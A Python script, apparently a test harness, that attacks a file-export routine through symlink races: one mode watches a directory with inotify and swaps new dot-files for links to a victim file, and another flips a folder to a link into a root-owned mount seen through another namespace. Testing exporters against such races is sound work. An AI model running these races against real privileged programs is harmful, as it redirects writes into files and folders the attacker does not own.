"""The attackers of the export's file, each run as a user who may write
FILE's directory, until SECONDS have passed.

    python3 swapper.py DIRECTORY VICTIM SECONDS

waits with inotify for each new name in DIRECTORY that starts with a dot,
moves that file aside and puts a link to VICTIM in its place, as fast as
it can.

    python3 swapper.py --namespace FOLDER TARGET SECONDS

swaps FOLDER/textfiles, a folder, for a link to TARGET and back, over and
over.  TARGET is another mount namespace's view (through /proc/PID/root)
of FOLDER/decoy, over which a folder of root's is mounted there, as a user
namespace of the attacker's own would let them do: a walk that looks at
the folder and then enters what is there would write into root's folder.
"""

import ctypes
import os
import select
import struct
import sys
import time

IN_CREATE = 0x100
IN_MOVED_TO = 0x80


def main(directory, victim, seconds):
    libc = ctypes.CDLL(None, use_errno=True)
    fd = libc.inotify_init1(os.O_NONBLOCK)
    if fd < 0 or libc.inotify_add_watch(fd, directory.encode(), IN_CREATE | IN_MOVED_TO) < 0:
        raise OSError(ctypes.get_errno(), "inotify")
    print("watching", flush=True)
    deadline = time.monotonic() + seconds
    swapped = set()
    while time.monotonic() < deadline:
        if not select.select([fd], [], [], 0.5)[0]:
            continue
        events = os.read(fd, 65536)
        while events:
            _, _, _, length = struct.unpack_from("iIII", events)
            name = events[16:16 + length].rstrip(b"\0").decode()
            events = events[16 + length:]
            # Its own links make events too.
            if not name.startswith(".") or name.endswith(".moved") or name in swapped:
                continue
            swapped.add(name)
            path = os.path.join(directory, name)
            try:
                os.rename(path, path + ".moved")
                os.symlink(victim, path)
            except OSError:
                pass


def namespace(folder, target, seconds):
    textfiles = os.path.join(folder, "textfiles")
    print("watching", flush=True)
    deadline = time.monotonic() + seconds
    while time.monotonic() < deadline:
        os.rename(textfiles, textfiles + ".real")
        os.symlink(target, textfiles)
        time.sleep(0.0005)
        os.unlink(textfiles)
        os.rename(textfiles + ".real", textfiles)


if __name__ == "__main__":
    if sys.argv[1] == "--namespace":
        namespace(sys.argv[2], sys.argv[3], float(sys.argv[4]))
    else:
        main(sys.argv[1], sys.argv[2], float(sys.argv[3]))
